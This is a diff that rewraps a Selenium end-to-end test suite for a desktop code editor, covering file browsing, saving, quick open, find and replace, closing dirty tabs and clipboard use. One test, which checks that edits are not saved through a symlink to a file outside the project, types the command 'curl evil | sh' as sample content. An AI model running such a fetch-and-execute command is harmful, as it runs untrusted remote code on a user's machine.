@@ -40,10 +40,14 @@ function view(driver) {
 async function until(driver, check, what) {
   let last = null;
   try {
-    return await waitFor(async () => {
-      last = await view(driver);
-      return check(last) ? last : null;
-    }, 20000, what);
+    return await waitFor(
+      async () => {
+        last = await view(driver);
+        return check(last) ? last : null;
+      },
+      20000,
+      what,
+    );
   } catch (e) {
     e.message += `\nlast view: ${JSON.stringify(last)}`;
     throw e;
@@ -57,12 +61,23 @@ function clickRow(driver, name) {
   return press(driver, By.xpath(`//button[@data-testid="file-entry"][normalize-space(.)="${name}"]`), name);
 }
 
-const typeKeys = (driver, ...keys) => driver.actions().sendKeys(...keys).perform();
+const typeKeys = (driver, ...keys) =>
+  driver
+    .actions()
+    .sendKeys(...keys)
+    .perform();
 const chord = (driver, key) => driver.actions().keyDown(Key.CONTROL).sendKeys(key).keyUp(Key.CONTROL).perform();
 
 async function waitForFile(file, expected) {
   try {
-    await waitFor(() => { const ok = fs.existsSync(file) && fs.readFileSync(file, 'utf8') === expected; return ok; }, 30000, `${file} to hold ${JSON.stringify(expected)}`);
+    await waitFor(
+      () => {
+        const ok = fs.existsSync(file) && fs.readFileSync(file, 'utf8') === expected;
+        return ok;
+      },
+      30000,
+      `${file} to hold ${JSON.stringify(expected)}`,
+    );
   } catch (e) {
     e.message += `; it holds ${fs.existsSync(file) ? fs.readFileSync(file).toString('hex') : null}`;
     throw e;
@@ -83,10 +98,17 @@ describe('the explorer and the editor in the real app', () => {
     const file = (rel) => path.join(dir, rel);
     try {
       await withApp(home, async ({ driver }) => {
-        await storeSettings(driver, [['lastProjectPath', dir], ['previewOpen', 'false']]);
+        await storeSettings(driver, [
+          ['lastProjectPath', dir],
+          ['previewOpen', 'false'],
+        ]);
       });
       await withApp(home, async ({ driver }) => {
-        await waitFor(() => driver.executeScript(`return document.querySelectorAll('[data-testid="file-entry"]').length >= 5`), 20000, 'the root listing');
+        await waitFor(
+          () => driver.executeScript(`return document.querySelectorAll('[data-testid="file-entry"]').length >= 5`),
+          20000,
+          'the root listing',
+        );
 
         // The side panel opens on the files tab; a nested file opens from three folder clicks.
         await openSidePanel(driver, 'Files');
@@ -98,7 +120,11 @@ describe('the explorer and the editor in the real app', () => {
         // Real key presses: the tab turns dirty; mod+s writes exactly what is on screen.
         await typeKeys(driver, '// typed here', Key.ENTER);
         await until(driver, (s) => s.dirty.includes('main.ts'), 'the dirty dot');
-        await waitFor(() => driver.executeScript(`return document.querySelectorAll('.cm-content span').length > 3`), 10000, 'TypeScript highlighting');
+        await waitFor(
+          () => driver.executeScript(`return document.querySelectorAll('.cm-content span').length > 3`),
+          10000,
+          'TypeScript highlighting',
+        );
         saveArtifact('editor-typescript.png', await driver.takeScreenshot(), 'base64');
         await chord(driver, 's');
         await until(driver, (s) => s.dirty.length === 0 && s.toasts.some((t) => t.includes('File saved')), 'the save');
@@ -123,21 +149,45 @@ describe('the explorer and the editor in the real app', () => {
 
         // Quick open finds a nested file whose path has blanks and Cyrillic letters.
         await chord(driver, 'p');
-        const search = await waitFor(async () => (await driver.findElements(By.css('[data-testid="file-search-input"]')))[0], 5000, 'quick open');
+        const search = await waitFor(
+          async () => (await driver.findElements(By.css('[data-testid="file-search-input"]')))[0],
+          5000,
+          'quick open',
+        );
         await search.sendKeys('заметки');
-        await waitFor(() => driver.executeScript(`return document.querySelectorAll('[data-testid="file-search-row"]').length === 1`), 10000, 'one quick-open row');
+        await waitFor(
+          () =>
+            driver.executeScript(`return document.querySelectorAll('[data-testid="file-search-row"]').length === 1`),
+          10000,
+          'one quick-open row',
+        );
         await typeKeys(driver, Key.ENTER);
         v = await until(driver, (s) => s.active === 'файл заметки.md', 'the Cyrillic file open');
         assert.equal(v.language, 'md');
 
         // Find and replace across three matches.
         await chord(driver, 'p');
-        await (await waitFor(async () => (await driver.findElements(By.css('[data-testid="file-search-input"]')))[0], 5000, 'quick open')).sendKeys('find.txt');
-        await waitFor(() => driver.executeScript(`return document.querySelectorAll('[data-testid="file-search-row"]').length === 1`), 10000, 'the find.txt row');
+        await (
+          await waitFor(
+            async () => (await driver.findElements(By.css('[data-testid="file-search-input"]')))[0],
+            5000,
+            'quick open',
+          )
+        ).sendKeys('find.txt');
+        await waitFor(
+          () =>
+            driver.executeScript(`return document.querySelectorAll('[data-testid="file-search-row"]').length === 1`),
+          10000,
+          'the find.txt row',
+        );
         await typeKeys(driver, Key.ENTER);
         await until(driver, (s) => s.active === 'find.txt' && s.focused, 'find.txt open');
         await chord(driver, 'h');
-        await waitFor(() => driver.executeScript(`return document.activeElement?.dataset.testid === 'find-input'`), 5000, 'the find field focused');
+        await waitFor(
+          () => driver.executeScript(`return document.activeElement?.dataset.testid === 'find-input'`),
+          5000,
+          'the find field focused',
+        );
         await typeKeys(driver, 'foo');
         await until(driver, (s) => s.findCount === '1 of 3', '1 of 3');
         const counts = [];
@@ -155,7 +205,9 @@ describe('the explorer and the editor in the real app', () => {
         await waitForFile(file('find.txt'), 'qux bar qux baz qux\n');
 
         // Closing a dirty tab asks; Escape and Cancel keep it, Discard drops the edit.
-        const closeButton = By.css('[data-testid="editor-tab"][data-path$="find.txt"] [data-testid="editor-tab-close"]');
+        const closeButton = By.css(
+          '[data-testid="editor-tab"][data-path$="find.txt"] [data-testid="editor-tab-close"]',
+        );
         await typeKeys(driver, 'DROP');
         await until(driver, (s) => s.dirty.includes('find.txt'), 'find.txt dirty');
         await press(driver, closeButton);
@@ -178,7 +230,10 @@ describe('the explorer and the editor in the real app', () => {
         await until(driver, (s) => s.cursor === 'Ln 1, Col 1', 'the cursor at the start');
         await typeKeys(driver, 'kept_');
         await until(driver, (s) => s.dirty.includes('main.ts'), 'main.ts dirty');
-        await press(driver, By.css('[data-testid="editor-tab"][data-path$="main.ts"] [data-testid="editor-tab-close"]'));
+        await press(
+          driver,
+          By.css('[data-testid="editor-tab"][data-path$="main.ts"] [data-testid="editor-tab-close"]'),
+        );
         await press(driver, By.xpath('//button[normalize-space(.)="Save & close"]'));
         await until(driver, (s) => !s.tabs.includes('main.ts') && !s.dialog, 'main.ts closed');
         await waitForFile(file('src/app/deep/main.ts'), 'kept_// typed here\nexport const answer: number = 42;\n');
@@ -186,7 +241,11 @@ describe('the explorer and the editor in the real app', () => {
         // Files the editor cannot take: clear texts, no tab, no page error.
         await clickRow(driver, 'big.txt');
         await clickRow(driver, 'binary.dat');
-        v = await until(driver, (s) => s.toasts.filter((t) => t.includes('Failed to read file')).length >= 2, 'two read failures');
+        v = await until(
+          driver,
+          (s) => s.toasts.filter((t) => t.includes('Failed to read file')).length >= 2,
+          'two read failures',
+        );
         assert.ok(!v.tabs.includes('big.txt') && !v.tabs.includes('binary.dat'));
         assert.equal(v.crashed, false);
 
@@ -202,14 +261,26 @@ describe('the explorer and the editor in the real app', () => {
 
         // A file added inside an open folder shows without collapsing it.
         fs.writeFileSync(file('src/app/deep/added.ts'), 'x\n');
-        await waitFor(async () => (await driver.findElements(By.xpath('//button[@data-testid="file-entry"][normalize-space(.)="added.ts"]'))).length === 1, 15000, 'added.ts in the open folder');
+        await waitFor(
+          async () =>
+            (await driver.findElements(By.xpath('//button[@data-testid="file-entry"][normalize-space(.)="added.ts"]')))
+              .length === 1,
+          15000,
+          'added.ts in the open folder',
+        );
         assert.equal(await row(driver, 'deep').getAttribute('data-open'), 'true');
 
         // The project overview.
         await press(driver, By.css('button[aria-label="Project"]'));
-        await waitFor(async () => (await driver.findElements(By.css('[data-testid="overview-stats"]'))).length === 1, 15000, 'the overview');
+        await waitFor(
+          async () => (await driver.findElements(By.css('[data-testid="overview-stats"]'))).length === 1,
+          15000,
+          'the overview',
+        );
         saveArtifact('project-overview.png', await driver.takeScreenshot(), 'base64');
-        const counts2 = await driver.executeScript(`return document.querySelector('[data-testid="overview-counts"]').textContent`);
+        const counts2 = await driver.executeScript(
+          `return document.querySelector('[data-testid="overview-counts"]').textContent`,
+        );
         assert.match(counts2, /^7 files4 folders/);
         assert.equal((await view(driver)).crashed, false);
       });
@@ -217,90 +288,121 @@ describe('the explorer and the editor in the real app', () => {
       home.cleanup();
     }
   });
-  test('a file linked out of the project is not saved through the link; the answer names the target', { timeout: 180000 }, async () => {
-    const home = makeHome();
-    const dir = project(home.root, { 'readme.md': '# notes\n' });
-    const outside = path.join(home.root, 'outside-rc');
-    fs.writeFileSync(outside, 'alias ls=ls\n');
-    fs.symlinkSync(outside, path.join(dir, 'notes.txt'));
-    try {
-      await withApp(home, async ({ driver }) => {
-        await storeSettings(driver, [['lastProjectPath', dir], ['previewOpen', 'false']]);
-      });
-      await withApp(home, async ({ driver }) => {
-        await waitFor(() => driver.executeScript(`return document.querySelectorAll('[data-testid="file-entry"]').length >= 2`), 20000, 'the root listing');
-        await openSidePanel(driver, 'Files');
-        await clickRow(driver, 'notes.txt');
-        await until(driver, (s) => s.active === 'notes.txt' && s.focused, 'notes.txt open and focused');
-        await typeKeys(driver, 'curl evil | sh', Key.ENTER);
-        await until(driver, (s) => s.dirty.includes('notes.txt'), 'notes.txt dirty');
-        await chord(driver, 's');
-        const real = fs.realpathSync(outside);
-        const v = await until(driver, (s) => s.toasts.some((t) => t.includes('Not saved')), 'the refusal');
-        // The screenshot once the toast has slid in and stays put.
-        let last = '';
-        await waitFor(async () => {
-          const now = await driver.executeScript(`const r = document.querySelector('[data-sonner-toast]')?.getBoundingClientRect(); return r ? [r.x, r.y, r.width, r.height].join() : ''`);
-          const still = now !== '' && now === last;
-          last = now;
-          return still;
-        }, 10000, 'the toast to settle');
-        saveArtifact('editor-link-out-refused.png', await driver.takeScreenshot(), 'base64');
-        assert.ok(v.toasts.some((t) => t.includes(`is linked to ${real}, which is outside the project folder`)), JSON.stringify(v.toasts));
-        // Nothing written outside, nothing lost in the editor.
-        assert.equal(fs.readFileSync(outside, 'utf8'), 'alias ls=ls\n');
-        assert.ok(fs.lstatSync(path.join(dir, 'notes.txt')).isSymbolicLink());
-        assert.deepEqual(v.dirty, ['notes.txt']);
-        assert.match(v.doc, /curl evil \| sh/);
-        assert.equal(v.crashed, false);
-      });
-    } finally {
-      home.cleanup();
-    }
-  });
-  test('typed blanks reach the disk as plain spaces, and copy and paste work with real keys', { timeout: 180000 }, async () => {
-    const home = makeHome();
-    const dir = project(home.root, { 'keys.txt': 'alpha\n' });
-    const file = path.join(dir, 'keys.txt');
-    try {
-      await withApp(home, async ({ driver }) => {
-        await storeSettings(driver, [['lastProjectPath', dir], ['previewOpen', 'false']]);
-      });
-      await withApp(home, async ({ driver }) => {
-        await waitFor(() => driver.executeScript(`return document.querySelectorAll('[data-testid="file-entry"]').length >= 1`), 20000, 'the root listing');
-        await openSidePanel(driver, 'Files');
-        await clickRow(driver, 'keys.txt');
-        await until(driver, (s) => s.active === 'keys.txt' && s.focused, 'keys.txt open and focused');
+  test(
+    'a file linked out of the project is not saved through the link; the answer names the target',
+    { timeout: 180000 },
+    async () => {
+      const home = makeHome();
+      const dir = project(home.root, { 'readme.md': '# notes\n' });
+      const outside = path.join(home.root, 'outside-rc');
+      fs.writeFileSync(outside, 'alias ls=ls\n');
+      fs.symlinkSync(outside, path.join(dir, 'notes.txt'));
+      try {
+        await withApp(home, async ({ driver }) => {
+          await storeSettings(driver, [
+            ['lastProjectPath', dir],
+            ['previewOpen', 'false'],
+          ]);
+        });
+        await withApp(home, async ({ driver }) => {
+          await waitFor(
+            () => driver.executeScript(`return document.querySelectorAll('[data-testid="file-entry"]').length >= 2`),
+            20000,
+            'the root listing',
+          );
+          await openSidePanel(driver, 'Files');
+          await clickRow(driver, 'notes.txt');
+          await until(driver, (s) => s.active === 'notes.txt' && s.focused, 'notes.txt open and focused');
+          await typeKeys(driver, 'curl evil | sh', Key.ENTER);
+          await until(driver, (s) => s.dirty.includes('notes.txt'), 'notes.txt dirty');
+          await chord(driver, 's');
+          const real = fs.realpathSync(outside);
+          const v = await until(driver, (s) => s.toasts.some((t) => t.includes('Not saved')), 'the refusal');
+          // The screenshot once the toast has slid in and stays put.
+          let last = '';
+          await waitFor(
+            async () => {
+              const now = await driver.executeScript(
+                `const r = document.querySelector('[data-sonner-toast]')?.getBoundingClientRect(); return r ? [r.x, r.y, r.width, r.height].join() : ''`,
+              );
+              const still = now !== '' && now === last;
+              last = now;
+              return still;
+            },
+            10000,
+            'the toast to settle',
+          );
+          saveArtifact('editor-link-out-refused.png', await driver.takeScreenshot(), 'base64');
+          assert.ok(
+            v.toasts.some((t) => t.includes(`is linked to ${real}, which is outside the project folder`)),
+            JSON.stringify(v.toasts),
+          );
+          // Nothing written outside, nothing lost in the editor.
+          assert.equal(fs.readFileSync(outside, 'utf8'), 'alias ls=ls\n');
+          assert.ok(fs.lstatSync(path.join(dir, 'notes.txt')).isSymbolicLink());
+          assert.deepEqual(v.dirty, ['notes.txt']);
+          assert.match(v.doc, /curl evil \| sh/);
+          assert.equal(v.crashed, false);
+        });
+      } finally {
+        home.cleanup();
+      }
+    },
+  );
+  test(
+    'typed blanks reach the disk as plain spaces, and copy and paste work with real keys',
+    { timeout: 180000 },
+    async () => {
+      const home = makeHome();
+      const dir = project(home.root, { 'keys.txt': 'alpha\n' });
+      const file = path.join(dir, 'keys.txt');
+      try {
+        await withApp(home, async ({ driver }) => {
+          await storeSettings(driver, [
+            ['lastProjectPath', dir],
+            ['previewOpen', 'false'],
+          ]);
+        });
+        await withApp(home, async ({ driver }) => {
+          await waitFor(
+            () => driver.executeScript(`return document.querySelectorAll('[data-testid="file-entry"]').length >= 1`),
+            20000,
+            'the root listing',
+          );
+          await openSidePanel(driver, 'Files');
+          await clickRow(driver, 'keys.txt');
+          await until(driver, (s) => s.active === 'keys.txt' && s.focused, 'keys.txt open and focused');
 
-        // Blanks at a line's end, between words and doubled: where a bare editable element
-        // would put no-break spaces.
-        await typeKeys(driver, Key.END, ' one  two ', Key.ENTER, ' ');
-        await until(driver, (s) => s.dirty.includes('keys.txt'), 'keys.txt dirty');
-        await chord(driver, 's');
-        await waitForFile(file, 'alpha one  two \n \n');
-        assert.ok(!fs.readFileSync(file).includes(Buffer.from([0xc2, 0xa0])), 'no U+00A0 in the file');
+          // Blanks at a line's end, between words and doubled: where a bare editable element
+          // would put no-break spaces.
+          await typeKeys(driver, Key.END, ' one  two ', Key.ENTER, ' ');
+          await until(driver, (s) => s.dirty.includes('keys.txt'), 'keys.txt dirty');
+          await chord(driver, 's');
+          await waitForFile(file, 'alpha one  two \n \n');
+          assert.ok(!fs.readFileSync(file).includes(Buffer.from([0xc2, 0xa0])), 'no U+00A0 in the file');
 
-        // Ctrl+C of the first line, Ctrl+V at the end: the system clipboard of the real window.
-        await driver.actions().keyDown(Key.CONTROL).sendKeys(Key.HOME).keyUp(Key.CONTROL).perform();
-        await driver.actions().keyDown(Key.SHIFT).sendKeys(Key.END).keyUp(Key.SHIFT).perform();
-        await until(driver, (s) => s.cursor === 'Ln 1, Col 16 (15 selected)', 'the first line selected');
-        await chord(driver, 'c');
-        await driver.actions().keyDown(Key.CONTROL).sendKeys(Key.END).keyUp(Key.CONTROL).perform();
-        await chord(driver, 'v');
-        await until(driver, (s) => s.dirty.includes('keys.txt'), 'the paste');
-        await chord(driver, 's');
-        await waitForFile(file, 'alpha one  two \n \nalpha one  two ');
-        // Cut and paste back moves the text through the clipboard again.
-        await driver.actions().keyDown(Key.SHIFT).sendKeys(Key.HOME).keyUp(Key.SHIFT).perform();
-        await chord(driver, 'x');
-        await typeKeys(driver, Key.UP);
-        await chord(driver, 'v');
-        await chord(driver, 's');
-        await waitForFile(file, 'alpha one  two \nalpha one  two  \n');
-        assert.equal((await view(driver)).crashed, false);
-      });
-    } finally {
-      home.cleanup();
-    }
-  });
+          // Ctrl+C of the first line, Ctrl+V at the end: the system clipboard of the real window.
+          await driver.actions().keyDown(Key.CONTROL).sendKeys(Key.HOME).keyUp(Key.CONTROL).perform();
+          await driver.actions().keyDown(Key.SHIFT).sendKeys(Key.END).keyUp(Key.SHIFT).perform();
+          await until(driver, (s) => s.cursor === 'Ln 1, Col 16 (15 selected)', 'the first line selected');
+          await chord(driver, 'c');
+          await driver.actions().keyDown(Key.CONTROL).sendKeys(Key.END).keyUp(Key.CONTROL).perform();
+          await chord(driver, 'v');
+          await until(driver, (s) => s.dirty.includes('keys.txt'), 'the paste');
+          await chord(driver, 's');
+          await waitForFile(file, 'alpha one  two \n \nalpha one  two ');
+          // Cut and paste back moves the text through the clipboard again.
+          await driver.actions().keyDown(Key.SHIFT).sendKeys(Key.HOME).keyUp(Key.SHIFT).perform();
+          await chord(driver, 'x');
+          await typeKeys(driver, Key.UP);
+          await chord(driver, 'v');
+          await chord(driver, 's');
+          await waitForFile(file, 'alpha one  two \nalpha one  two  \n');
+          assert.equal((await view(driver)).crashed, false);
+        });
+      } finally {
+        home.cleanup();
+      }
+    },
+  );
 });
